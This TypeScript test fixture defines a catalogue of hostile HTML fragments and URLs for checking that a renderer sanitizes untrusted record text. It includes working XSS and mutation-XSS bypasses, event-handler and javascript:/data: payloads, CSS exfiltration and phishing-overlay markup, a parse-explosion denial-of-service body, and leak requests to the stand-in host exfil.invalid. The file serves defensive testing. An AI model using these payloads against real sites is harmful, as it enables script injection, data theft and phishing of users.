// Hostile HTML that a compromised or careless service could send in any text
// of a record. A payload that runs calls `__hostile(id)`; one that leaks asks
// for an address on `exfil.invalid`. The test draws each one in every field
// and checks that neither happens and that the layout holds.

export const exfilHost = 'exfil.invalid';
const leak = (what: string) => `http://${exfilHost}/${what}`;
/**
 * The id is wrapped in single quotes so that the call can stand inside a double-quoted attribute:
 * run('onload') gives __hostile('onload'). Keep ids to plain letters and hyphens, since a quote, a
 * space or an angle bracket would end the call or the unquoted attributes that some payloads put
 * it in.
 */
const run = (id: string) => `__hostile('${id}')`;

/**
 * The groups below share this shape so that they can be joined into one list. Nothing but the way
 * an entry is written ties its id to the name its html reports, and some entries report a second
 * name as well: onbeforeprint also calls with 'onpageshow', and onwheel with 'oncopy'.
 */
export interface Payload {
  /**
   * Has to stay distinct across the groups, because it is what leads from a reported call back to
   * the fragment that made it.
   */
  id: string;
  /**
   * Raw markup, broken on purpose in places with stray closing tags and unclosed elements. How a
   * parser repairs it is part of the case, so tidying a fragment changes what it tries.
   */
  html: string;
}

/**
 * Several entries rely on the parser reading text otherwise than a simple filter would. Deleting
 * the inner tag once from `<scr<script>ipt>` leaves a working `<script>`. The comment in `<!-->`
 * is already closed, and outside svg and math a CDATA section ends at its first angle bracket, so
 * the img after each of them is live. The content of noscript is text where scripting is on and
 * markup where it is off, so the quoted title is an attribute in one reading and ends early in the
 * other.
 */
const scripts: Payload[] = [
  { id: 'script', html: `<script>${run('script')}</script>` },
  { id: 'script-src', html: `<script src="${leak('script.js')}"></script>` },
  { id: 'script-capitals', html: `<SCRIPT>${run('script-capitals')}</SCRIPT>` },
  { id: 'script-split', html: `<scr<script>ipt>${run('script-split')}</scr</script>ipt>` },
  { id: 'script-module', html: `<script type="module">${run('script-module')}</script>` },
  {
    id: 'noscript-mxss',
    html: `<noscript><p title="</noscript><img src=x onerror=${run('noscript-mxss')}>"></noscript>`,
  },
  { id: 'template', html: `<template><img src=x onerror="${run('template')}"></template>` },
  { id: 'comment-breakout', html: `<!--><img src=x onerror="${run('comment-breakout')}">-->` },
  { id: 'cdata', html: `<![CDATA[><img src=x onerror="${run('cdata')}">]]>` },
];

// One of each family of event handler attributes.
const handlers: Payload[] = [
  { id: 'onerror', html: `<img src="x.png" onerror="${run('onerror')}">` },
  { id: 'onload', html: `<img src="${leak('onload.png')}" onload="${run('onload')}">` },
  { id: 'onerror-capitals', html: `<img src=x OnErRoR="${run('onerror-capitals')}">` },
  { id: 'body-onload', html: `<body onload="${run('body-onload')}"><p>cuerpo</p></body>` },
  { id: 'svg-onload', html: `<svg onload="${run('svg-onload')}"></svg>` },
  { id: 'onclick', html: `<p onclick="${run('onclick')}">Párrafo que pide un clic</p>` },
  { id: 'onmouseover', html: `<div onmouseover="${run('onmouseover')}">Pasa por aquí</div>` },
  { id: 'onpointerdown', html: `<div onpointerdown="${run('onpointerdown')}">Toca aquí</div>` },
  { id: 'ontouchstart', html: `<div ontouchstart="${run('ontouchstart')}">Toca aquí también</div>` },
  { id: 'onfocus-autofocus', html: `<input autofocus onfocus="${run('onfocus-autofocus')}">` },
  { id: 'onfocusin', html: `<div tabindex="0" autofocus onfocusin="${run('onfocusin')}">foco</div>` },
  { id: 'onkeydown', html: `<div contenteditable onkeydown="${run('onkeydown')}">teclea</div>` },
  { id: 'ontoggle', html: `<details open ontoggle="${run('ontoggle')}"><summary>más</summary>x</details>` },
  { id: 'media-onerror', html: `<video src="x.mp4" onerror="${run('media-onerror')}"></video>` },
  {
    id: 'audio-onloadstart',
    html: `<audio src="x.mp3" autoplay onloadstart="${run('audio-onloadstart')}"></audio>`,
  },
  {
    id: 'onanimationstart',
    html: `<style>@keyframes x{}</style><div style="animation-name:x" onanimationstart="${run('onanimationstart')}">a</div>`,
  },
  {
    id: 'ontransitionend',
    html: `<div style="transition:all 1ms" ontransitionend="${run('ontransitionend')}">t</div>`,
  },
  {
    id: 'onscroll',
    html: `<div style="overflow:auto;height:1px" onscroll="${run('onscroll')}"><br><br><br></div>`,
  },
  { id: 'marquee-onstart', html: `<marquee onstart="${run('marquee-onstart')}">marquesina</marquee>` },
  {
    id: 'onbeforeprint',
    html: `<body onbeforeprint="${run('onbeforeprint')}" onpageshow="${run('onpageshow')}">`,
  },
  { id: 'onwheel', html: `<div onwheel="${run('onwheel')}" oncopy="${run('oncopy')}">rueda</div>` },
];

/**
 * The script links vary in spelling because a browser ignores case in the scheme, resolves
 * character references before it reads the address, and drops tabs and leading spaces; a check on
 * the raw text would miss those forms. The srcset entry keeps a harmless src, so looking at src
 * alone is not enough. The poster, the table background and the embed can load without a tap,
 * while ping sends its request when the link is followed.
 */
const addresses: Payload[] = [
  { id: 'javascript-link', html: `<a href="javascript:${run('javascript-link')}">Enlace hostil</a>` },
  { id: 'javascript-capitals', html: `<a href="JaVaScRiPt:${run('javascript-capitals')}">Enlace</a>` },
  {
    id: 'javascript-entities',
    html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${run('javascript-entities')}">Enlace</a>`,
  },
  { id: 'javascript-tab', html: `<a href="java&#9;script:${run('javascript-tab')}">Enlace</a>` },
  { id: 'javascript-spaces', html: `<a href="  javascript:${run('javascript-spaces')}">Enlace</a>` },
  { id: 'vbscript-link', html: `<a href="vbscript:msgbox(1)">Enlace vbscript</a>` },
  { id: 'data-link', html: `<a href="data:text/html,<script>${run('data-link')}</script>">Enlace data</a>` },
  { id: 'javascript-img', html: `<img src="javascript:${run('javascript-img')}">` },
  {
    id: 'data-svg-img',
    html: `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${run('data-svg-img')}'/>">`,
  },
  { id: 'srcset', html: `<img src="https://fotos.invalid/a.jpg" srcset="${leak('srcset.png')} 1x">` },
  { id: 'ping', html: `<a href="https://www.tesmira.invalid/" ping="${leak('ping')}">Enlace con ping</a>` },
  { id: 'video-poster', html: `<video poster="${leak('poster.png')}"></video>` },
  {
    id: 'table-background',
    html: `<table background="${leak('table.png')}"><tr><td>celda</td></tr></table>`,
  },
  { id: 'object-data', html: `<object data="javascript:${run('object-data')}"></object>` },
  { id: 'embed-src', html: `<embed src="${leak('embed.swf')}">` },
];

/**
 * Inside svg and math the parser follows other rules than in HTML. A style element there holds
 * markup, but in HTML it holds plain text up to the first closing tag. In the two mxss entries an
 * img that is harmless under one reading becomes a real element when the output is parsed again
 * under the other. In svg-set-href the link starts with no address and the set element supplies it
 * later, so checking the link's own attributes finds nothing.
 */
const svgAndMath: Payload[] = [
  { id: 'svg-script', html: `<svg><script>${run('svg-script')}</script></svg>` },
  {
    id: 'svg-xlink',
    html: `<svg><a xlink:href="javascript:${run('svg-xlink')}"><text x="10" y="20">enlace svg</text></a></svg>`,
  },
  {
    id: 'svg-animate',
    html: `<svg><animate onbegin="${run('svg-animate')}" attributeName="x" dur="1s"/></svg>`,
  },
  {
    id: 'svg-set-href',
    html: `<svg><a><set attributeName="href" to="javascript:${run('svg-set-href')}"/><text y="20">x</text></a></svg>`,
  },
  { id: 'svg-image', html: `<svg><image href="${leak('svg-image.png')}"/></svg>` },
  { id: 'svg-use', html: `<svg><use href="${leak('sprite.svg')}#x"/></svg>` },
  {
    id: 'svg-foreign-object',
    html: `<svg><foreignObject><img src=x onerror="${run('svg-foreign-object')}"></foreignObject></svg>`,
  },
  {
    id: 'svg-style-mxss',
    html: `<svg></p><style><a id="</style><img src=1 onerror=${run('svg-style-mxss')}>">`,
  },
  {
    id: 'math-mxss',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${run('math-mxss')}></style></mglyph></table></mtext></math>`,
  },
  {
    id: 'math-xlink',
    html: `<math><maction actiontype="statusline" xlink:href="javascript:${run('math-xlink')}">x</maction></math>`,
  },
  {
    id: 'math-form',
    html: `<math><mi xlink:href="data:x,<script>${run('math-form')}</script>">y</mi></math>`,
  },
];

/**
 * These act on the document rather than on their own spot. After a base element, a relative
 * address such as base-relative.png resolves against the other host. Named elements can hide
 * built-in properties: a form called body shadows document.body, and the img does the same to
 * document.getElementById. The policy in meta-csp could not loosen one already in force, because
 * policies add up and the strictest wins.
 */
const documentTricks: Payload[] = [
  {
    id: 'base',
    html: `<base href="${leak('')}"><img src="base-relative.png"><a href="relativo">relativo</a>`,
  },
  { id: 'meta-refresh', html: `<meta http-equiv="refresh" content="0;url=${leak('meta-refresh')}">` },
  {
    id: 'meta-refresh-javascript',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${run('meta-refresh-javascript')}">`,
  },
  {
    id: 'meta-csp',
    html: `<meta http-equiv="Content-Security-Policy" content="script-src * 'unsafe-inline'">`,
  },
  { id: 'meta-cookie', html: `<meta http-equiv="set-cookie" content="sesion=robada">` },
  { id: 'link-stylesheet', html: `<link rel="stylesheet" href="${leak('style.css')}">` },
  { id: 'link-prefetch', html: `<link rel="prefetch" href="${leak('prefetch')}">` },
  { id: 'clobbering', html: `<img name="getElementById"><form name="body"></form><a id="config">x</a>` },
];

/**
 * The script in iframe-srcdoc runs in the frame's own window, so it reports through parent to
 * reach the page's function. A formaction on a button overrides the action of its form, and an
 * image input loads its picture without being sent. The img in textarea-breakout is plain text
 * until something drops the textarea and keeps its content.
 */
const formsAndFrames: Payload[] = [
  {
    id: 'form-post',
    html: `<form action="${leak('form')}" method="post"><input name="clave" value="x"><button>Enviar</button></form>`,
  },
  {
    id: 'formaction',
    html: `<form><button formaction="javascript:${run('formaction')}">Enviar</button></form>`,
  },
  { id: 'input-image', html: `<input type="image" src="${leak('input.png')}">` },
  { id: 'isindex', html: `<isindex action="javascript:${run('isindex')}" type="image">` },
  { id: 'textarea-breakout', html: `<textarea><img src=x onerror="${run('textarea-breakout')}"></textarea>` },
  { id: 'iframe-javascript', html: `<iframe src="javascript:${run('iframe-javascript')}"></iframe>` },
  { id: 'iframe-srcdoc', html: `<iframe srcdoc="<script>parent.${run('iframe-srcdoc')}</script>"></iframe>` },
  { id: 'iframe-leak', html: `<iframe src="${leak('frame')}"></iframe>` },
  { id: 'frameset', html: `<frameset><frame src="javascript:${run('frameset')}"></frameset>` },
];

/**
 * None of these call the reporting function: they show as requests or as a changed page. In
 * style-attribute-selector the value "abc" matches the "a" prefix, so the request alone would give
 * away the first letter typed. A font is fetched only when text uses it, hence the p rule and the
 * paragraph beside style-font-face. The overlay asks for nothing and shows itself only by covering
 * the screen.
 */
const styles: Payload[] = [
  { id: 'style-import', html: `<style>@import url(${leak('import.css')});</style>` },
  { id: 'style-background', html: `<style>body{background:url(${leak('background.png')})}</style>` },
  {
    id: 'style-attribute-background',
    html: `<div style="background-image:url(${leak('attribute.png')})">fondo</div>`,
  },
  {
    id: 'style-attribute-selector',
    html: `<style>input[value^="a"]{background:url(${leak('selector')})}</style><input value="abc">`,
  },
  {
    id: 'style-font-face',
    html: `<style>@font-face{font-family:x;src:url(${leak('font.woff2')})}p{font-family:x}</style><p>letra</p>`,
  },
  {
    id: 'style-overlay',
    html: `<div style="position:fixed;inset:0;z-index:99999;background:red;width:100vw;height:100vh">Capa</div>`,
  },
];

// Markup that tries to push the page wider than the screen.
const layout: Payload[] = [
  { id: 'wide-paragraph', html: `<p style="width:5000px">Párrafo muy ancho</p>` },
  {
    id: 'wide-table',
    html: `<table width="3000"><tr><td>una</td><td>tabla</td><td>muy ancha</td></tr></table>`,
  },
  { id: 'wide-picture', html: `<img src="https://fotos.invalid/ancha.jpg" width="4000" height="20">` },
  { id: 'long-word', html: `<p>${'Supercalifragilisticoespialidoso'.repeat(20)}</p>` },
  {
    id: 'long-link',
    html: `<a href="https://www.tesmira.invalid/${'a'.repeat(300)}">https://www.tesmira.invalid/${'a'.repeat(300)}</a>`,
  },
  { id: 'pre', html: `<pre>${'código '.repeat(80)}</pre>` },
  { id: 'nested-depth', html: `${'<div>'.repeat(300)}hondo${'</div>'.repeat(300)}` },
];

// Markup dressed as the app: its ids and the classes of its own style sheets
// and the toolkit's, and a link laid over everything around the fragment.
const disguise: Payload[] = [
  {
    id: 'class-screen-cover',
    html: `<div class="lt-screen"><a href="https://phish.invalid/"><img src="https://fotos.invalid/tapa.jpg" width="2000" height="4000"></a></div>`,
  },
  { id: 'id-screen-content', html: `<div id="main-ArticleView">Contenido que quiere el menú</div>` },
  { id: 'id-front-content', html: `<div id="main-Home" class="ion-page">Portada falsa</div>` },
  {
    id: 'class-toolkit',
    html: `<div class="ion-page menu-content menu-content-open"><p class="lt-header reading-headline">Titular falso</p></div>`,
  },
  {
    id: 'class-fixed-overlay',
    html: `<div class="lt-indicator lt-indicator--whole ion-page">Cargando falso</div>`,
  },
];

/** Formatting elements left open, which the parser copies into every later paragraph. */
export const explodingBody = `<p>${Array.from({ length: 600 }, (_, k) => `<b class="c${k}">`).join('')}</p>${'<p>x</p>'.repeat(600)}`;

// Markup whose parse costs without bound.
const cost: Payload[] = [{ id: 'exploding-formatting', html: explodingBody }];

/**
 * The groups are private to this module, so a new group reaches a test only once it is spread
 * here. The cost entry comes last. Its 600 open b elements are rebuilt in each of the 600
 * paragraphs after them, which makes about 360,000 elements if nothing limits the parse. Their
 * classes differ because the parser rebuilds at most three identical ones. The readonly type is a
 * check at compile time and does not freeze the array.
 */
export const payloads: readonly Payload[] = [
  ...scripts,
  ...handlers,
  ...addresses,
  ...svgAndMath,
  ...documentTricks,
  ...formsAndFrames,
  ...styles,
  ...layout,
  ...disguise,
  ...cost,
];

/** Addresses a service could hand over for a picture, a video or a list: only web ones may be used. */
export const hostileAddresses: readonly string[] = [
  `javascript:${run('picture-address')}`,
  'JAVASCRIPT:alert(1)',
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${run('picture-data')}"/>`,
  'vbscript:msgbox(1)',
  'file:///etc/passwd',
  'blob:http://127.0.0.1/algo',
  'intent://scan/#Intent;scheme=zxing;end',
  `//${exfilHost}/protocol-relative.png`,
  'imagen/relativa.jpg',
  leak('picture.png'),
];
